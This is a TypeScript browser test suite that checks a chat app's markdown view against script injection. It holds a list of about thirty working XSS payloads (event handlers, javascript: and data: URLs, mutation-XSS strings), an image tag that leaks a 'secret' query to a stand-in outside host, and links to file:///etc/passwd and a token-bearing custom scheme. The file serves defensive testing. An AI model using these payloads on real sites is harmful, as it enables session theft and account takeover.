// Script-injection payloads written by a model, drawn by the chat's markdown view
// in a real browser: none may run, and links leave only through the host.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { buildChatHarness, openBareHarness, type BarePage, type HarnessBuild } from './chat-page/build-harness';

const flag = (n: number) => `window.__pwned=${n}`;
const parentFlag = (n: number) => `parent.__pwned=${n}`;

const PAYLOADS = [
  `<script>${flag(1)}</script>`,
  `<img src="x" onerror="${flag(2)}">`,
  `<svg onload="${flag(3)}"></svg>`,
  `<svg><script>${flag(4)}</script></svg>`,
  `<iframe src="javascript:${parentFlag(5)}"></iframe>`,
  `<iframe srcdoc="<script>${parentFlag(6)}</script>"></iframe>`,
  `[markdown link](javascript:${flag(7)})`,
  `<a href="javascript:${flag(8)}">html link</a>`,
  `<a href="JaVaScRiPt:${flag(9)}">mixed case link</a>`,
  `<a href="&#106;avascript:${flag(10)}">entity link</a>`,
  `<div style="background:url(javascript:${flag(11)})">css url</div>`,
  `<div style="width: expression(${flag(12)})">css expression</div>`,
  `<body onload="${flag(13)}">body</body>`,
  `<details open ontoggle="${flag(14)}"><summary>s</summary>d</details>`,
  `<object data="javascript:${parentFlag(15)}"></object>`,
  `<embed src="javascript:${parentFlag(16)}">`,
  `<form action="javascript:${flag(17)}"><button>form button</button></form>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${flag(18)}">`,
  `<svg><animate onbegin="${flag(19)}" attributeName="x" dur="1s"/></svg>`,
  `<input autofocus onfocus="${flag(20)}">`,
  `<video><source onerror="${flag(21)}"></video>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${flag(22)}">`,
  `![image](javascript:${flag(24)})`,
  `<style>@import 'javascript:${flag(25)}'; body { background: red; }</style>`,
  `<brevlin-artifact title="Page" type="text/html"><script>${parentFlag(26)}</script><img src=x onerror="${parentFlag(26)}"></brevlin-artifact>`,
  `<brevlin-artifact title="Fenced" type="html">\n\`\`\`html\n<script>${parentFlag(27)}</script>\n\`\`\`\n</brevlin-artifact>`,
  `<svg><a xlink:href="javascript:${flag(28)}"><text y="20">svg link</text></a></svg>`,
  `<noscript><p title="</noscript><img src=x onerror=${flag(29)}>"></noscript>`,
  `<iframe src="data:text/html,<script>${parentFlag(30)}</script>"></iframe>`,
  `<a href="data:text/html,<script>${flag(31)}</script>">data link</a>`,
  `<img src="x" alt="x" onmouseover="${flag(32)}" style="width:40px;height:40px">`,
];

const LINKS = [
  '[secure](https://example.org/page)',
  '[mail](mailto:help@example.org)',
  '[plain](http://example.org/)',
  '[file](file:///etc/passwd)',
  '[scheme](brevlin://auth?token=stolen)',
];

let harness: HarnessBuild;
let bare: BarePage;
const dialogs: string[] = [];

beforeAll(async () => {
  harness = await buildChatHarness();
  bare = await openBareHarness(harness);
  bare.page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
});

afterAll(async () => {
  await bare?.close();
  harness?.remove();
});

describe('the markdown view against script injection', () => {
  it('would notice a payload that runs', async () => {
    const ran = await bare.page.evaluate(async () => {
      const probe = document.createElement('div');
      probe.innerHTML = '<img src="x" onerror="window.__control=1">';
      document.body.append(probe);
      await new Promise((resolve) => setTimeout(resolve, 300));
      probe.remove();
      return (window as unknown as { __control?: number }).__control;
    });
    expect(ran).toBe(1);
  });

  it(`runs none of ${PAYLOADS.length} payloads, even when their links and buttons are used`, async () => {
    expect(PAYLOADS.length).toBeGreaterThanOrEqual(20);
    const { page } = bare;
    await page.evaluate(
      (contents) => (window as unknown as { __chat: { renderMarkdown(c: string[]): void } }).__chat.renderMarkdown(contents),
      PAYLOADS,
    );
    await page.locator('#markdown a').first().waitFor();
    const frames = await page.evaluate(() =>
      [...document.querySelectorAll('#markdown iframe')].map((frame) => frame.getAttribute('sandbox')),
    );
    expect(frames).toEqual(['', '']);
    for (const target of await page.locator('#markdown a, #markdown button, #markdown img, #markdown details').all()) {
      await target.click({ timeout: 1000, force: true }).catch(() => undefined);
      await target.hover({ timeout: 1000, force: true }).catch(() => undefined);
    }
    await page.waitForTimeout(500);
    const outcome = await page.evaluate(() => ({
      flag: (window as unknown as { __pwned?: unknown }).__pwned ?? null,
      href: location.href,
      scripts: document.querySelectorAll(
        '#markdown script, #markdown style, #markdown object, #markdown embed, #markdown form, #markdown meta',
      ).length,
      handlers: [...document.querySelectorAll('#markdown *')].filter((el) => [...el.attributes].some((a) => a.name.startsWith('on')))
        .length,
      unsafeAddresses: [...document.querySelectorAll('#markdown [href], #markdown [src]')].filter((el) =>
        /^\s*(javascript|data):/i.test(el.getAttribute('href') ?? el.getAttribute('src') ?? ''),
      ).length,
    }));
    expect(outcome).toEqual({ flag: null, href: 'https://chat.test/index.html?fake', scripts: 0, handlers: 0, unsafeAddresses: 0 });
    expect(dialogs).toEqual([]);
    expect(page.context().pages()).toHaveLength(1);
  });

  it('lets an HTML artifact load nothing from another host inside its frame', async () => {
    const { page } = bare;
    // Counted where requests leave the browser: one a policy blocks never gets here.
    const reached: string[] = [];
    const elsewhere = 'https://elsewhere.test/**';
    await page.context().route(elsewhere, (route) => {
      reached.push(route.request().url());
      return route.abort();
    });
    try {
      const artifact = [
        '<brevlin-artifact title="Report" type="text/html">',
        '```html',
        '<!doctype html><html><head><link rel="stylesheet" href="https://elsewhere.test/s.css"></head>',
        '<body style="background:url(https://elsewhere.test/bg.png)"><h1>Report</h1><img src="https://elsewhere.test/leak.png?d=secret">',
        '<video src="https://elsewhere.test/v.mp4" autoplay></video></body></html>',
        '```',
        '</brevlin-artifact>',
      ].join('\n');
      await page.evaluate(
        (contents) => (window as unknown as { __chat: { renderMarkdown(c: string[]): void } }).__chat.renderMarkdown(contents),
        [artifact],
      );
      const frame = page.frameLocator('#markdown iframe.artifact-frame');
      await frame.locator('h1').waitFor();
      await page.waitForTimeout(500);
      expect(reached).toEqual([]);
    } finally {
      await page.context().unroute(elsewhere);
    }
  });

  it('sends only https: and mailto: links to the host, and never navigates the page', async () => {
    const { page } = bare;
    await page.evaluate(
      (contents) => (window as unknown as { __chat: { renderMarkdown(c: string[]): void } }).__chat.renderMarkdown(contents),
      LINKS,
    );
    await page.getByText('scheme').waitFor();
    for (const name of ['secure', 'mail', 'plain', 'file', 'scheme']) await page.getByText(name, { exact: true }).click();
    const opened = await page.evaluate(() =>
      (window as unknown as { __chat: { fake: { calls: Array<{ method: string; args: unknown[] }> } } }).__chat.fake.calls
        .filter((call) => call.method === 'shell.openExternal')
        .map((call) => call.args[0]),
    );
    expect(opened).toEqual(['https://example.org/page', 'mailto:help@example.org']);
    expect(page.url()).toBe('https://chat.test/index.html?fake');
    expect(page.context().pages()).toHaveLength(1);
  });
});
